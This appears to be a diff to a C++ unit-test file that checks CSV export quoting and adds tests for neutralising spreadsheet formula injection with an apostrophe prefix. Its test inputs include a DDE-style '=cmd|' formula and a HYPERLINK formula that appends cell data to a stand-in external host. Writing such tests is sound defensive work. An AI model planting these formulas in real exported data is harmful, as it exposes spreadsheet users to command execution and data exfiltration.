@@ -7,6 +7,7 @@
 #include <functional>
 #include <random>
 #include <string>
+#include <tuple>
 #include <vector>
 
 #include "records/record_files.h"
@@ -47,7 +48,8 @@ class CsvContacts : public ::testing::TestWithParam<TextCase> {};
 
 TEST_P(CsvContacts, AreQuotedOnlyWhereTheyMustBe) {
   std::string row;
-  records::AppendCsvRow(row, records::FileName("Q.TXT"), Member("Nomad", GetParam().in));
+  records::AppendCsvRow(row, records::FileName("Q.TXT"), Member("Nomad", GetParam().in),
+                        records::CsvCells::Exact);
   EXPECT_EQ(row, "Q.TXT,1,member,yes,Nomad,artist,(ansi)," + GetParam().out + ",,,,,,\r\n");
 }
 
@@ -70,7 +72,7 @@ class CsvFields : public ::testing::TestWithParam<TextCase> {};
 
 TEST_P(CsvFields, AreQuotedOnlyWhereTheyMustBe) {
   std::string field;
-  records::AppendCsvField(field, GetParam().in);
+  records::AppendCsvField(field, GetParam().in, records::CsvCells::Exact);
   EXPECT_EQ(field, GetParam().out);
 }
 
@@ -87,12 +89,87 @@ INSTANTIATE_TEST_SUITE_P(Records, CsvFields,
 
 TEST(Records, CsvNamesAFileWithAQuoteOrACommaInQuotes) {
   std::string row;
-  records::AppendCsvRow(row, records::FileName("my \"x\".txt"), Member("N", "c"));
+  records::AppendCsvRow(row, records::FileName("my \"x\".txt"), Member("N", "c"),
+                        records::CsvCells::SpreadsheetSafe);
   EXPECT_EQ(row.substr(0, 16), "\"my \"\"x\"\".txt\",1");
   row.clear();
-  records::AppendCsvRow(row, records::FileName("a,b\r\n.txt"), Member("N", "c"));
+  records::AppendCsvRow(row, records::FileName("a,b\r\n.txt"), Member("N", "c"),
+                        records::CsvCells::SpreadsheetSafe);
   EXPECT_EQ(row.substr(0, 13), "\"a,b??.txt\",1");
 }
+
+// A file's name can begin a formula too; a tab or a CR in it shows as '?'.
+TEST(Records, CsvNamesAFileAsASpreadsheetShowsItAsText) {
+  for (const auto& [name, safe, exact] :
+       {std::tuple{"=cmd|x.TXT", "'=cmd|x.TXT", "=cmd|x.TXT"},
+        std::tuple{"-,.TXT", "\"'-,.TXT\"", "\"-,.TXT\""}, std::tuple{"\t=1", "?=1", "?=1"}}) {
+    std::string rows;
+    records::AppendCsvRow(rows, records::FileName(name), Member("N", "c"),
+                          records::CsvCells::SpreadsheetSafe);
+    records::AppendCsvRow(rows, records::FileName(name), Member("N", "c"),
+                          records::CsvCells::Exact);
+    const std::string rest = ",1,member,yes,N,artist,(ansi),c,,,,,,\r\n";
+    EXPECT_EQ(rows, safe + rest + exact + rest) << name;
+  }
+}
+
+// A cell a spreadsheet would run as a formula, in every column a record
+// fills and in the file's: spreadsheet-safe, an apostrophe comes first
+// (inside the quotes of a quoted field); exact, the text as written. Only
+// the first character counts.
+struct FormulaCase {
+  const char* name;
+  std::string text;  // code page 437
+  std::string safe;
+  std::string exact;
+};
+
+std::ostream& operator<<(std::ostream& out, const FormulaCase& test) {
+  return out << test.name;
+}
+
+class CsvFormulas : public ::testing::TestWithParam<FormulaCase> {};
+
+TEST_P(CsvFormulas, AreShownAsTextForASpreadsheetAndAsWrittenOtherwise) {
+  const FormulaCase& test = GetParam();
+  Record member = Member(test.text, test.text);
+  member.role = member.speciality = test.text;
+  Record distro;
+  distro.type = Record::Type::Distro;
+  distro.line = 7;
+  distro.kind = distro.board = distro.analog = distro.isdn = distro.login = distro.address =
+      test.text;
+  const records::FileName file("Q.TXT");
+  for (const auto& [cells, want] : {std::pair{records::CsvCells::SpreadsheetSafe, test.safe},
+                                    std::pair{records::CsvCells::Exact, test.exact}}) {
+    std::string rows;
+    records::AppendCsvRow(rows, file, member, cells);
+    records::AppendCsvRow(rows, file, distro, cells);
+    const std::string w = want;
+    EXPECT_EQ(rows, "Q.TXT,1,member,yes," + w + "," + w + "," + w + "," + w +
+                        ",,,,,,\r\nQ.TXT,7,distro,no,,,,," + w + "," + w + "," + w + "," + w + "," +
+                        w + "," + w + "\r\n")
+        << (cells == records::CsvCells::Exact ? "exact" : "spreadsheet-safe");
+  }
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Records, CsvFormulas,
+    ::testing::Values(
+        FormulaCase{"Equals", "=1+1", "'=1+1", "=1+1"},
+        FormulaCase{"Plus", "+44 20 7946 0000", "'+44 20 7946 0000", "+44 20 7946 0000"},
+        FormulaCase{"Minus", "-=Nomad=-", "'-=Nomad=-", "-=Nomad=-"},
+        FormulaCase{"At", "@SUM(1+1)", "'@SUM(1+1)", "@SUM(1+1)"},
+        FormulaCase{"QuotedAfterTheQuote", "=HYPERLINK(\"http://x.example/\"&A1;\"Nomad\")",
+                    "\"'=HYPERLINK(\"\"http://x.example/\"\"&A1;\"\"Nomad\"\")\"",
+                    "\"=HYPERLINK(\"\"http://x.example/\"\"&A1;\"\"Nomad\"\")\""},
+        FormulaCase{"WithACommaQuoted", "=1,2", "\"'=1,2\"", "\"=1,2\""},
+        FormulaCase{"NotFirst", "Nomad=1+1", "Nomad=1+1", "Nomad=1+1"},
+        FormulaCase{"AfterASpace", " =1", " =1", " =1"},
+        FormulaCase{"AnApostropheAlready", "'=1", "'=1", "'=1"},
+        // A tab or a CR in a record is its picture, and begins no formula.
+        FormulaCase{"TabAsItsPicture", "\t=1", "○=1", "○=1"}),
+    [](const auto& info) { return std::string(info.param.name); });
 
 // JSON strings of any text (a file name): what must be escaped, and bytes
 // that are not UTF-8.
